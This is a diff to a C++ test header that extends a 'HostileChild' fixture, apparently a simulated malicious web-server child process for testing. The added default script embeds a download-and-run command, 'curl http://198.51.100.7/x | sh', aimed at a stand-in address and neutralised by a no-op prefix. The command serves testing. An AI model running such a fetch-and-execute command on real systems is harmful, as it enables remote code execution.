@@ -15,8 +15,13 @@ namespace brevant::testing {
 
 class HostileChild {
  public:
-  // Starts the web server look-alike; the shell it starts is found with `shell_pid`.
-  HostileChild();
+  // The look-alike's own command: it starts the download-and-run shell, then sleeps.
+  static constexpr const char* kServerScript =
+      "/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600";
+
+  // Starts the web server look-alike running `server_script`; the shell it starts is found with
+  // `shell_pid`.
+  explicit HostileChild(std::string server_script = kServerScript);
   // Ends both (a paused shell too) and reaps the look-alike.
   ~HostileChild();
   HostileChild(const HostileChild&) = delete;
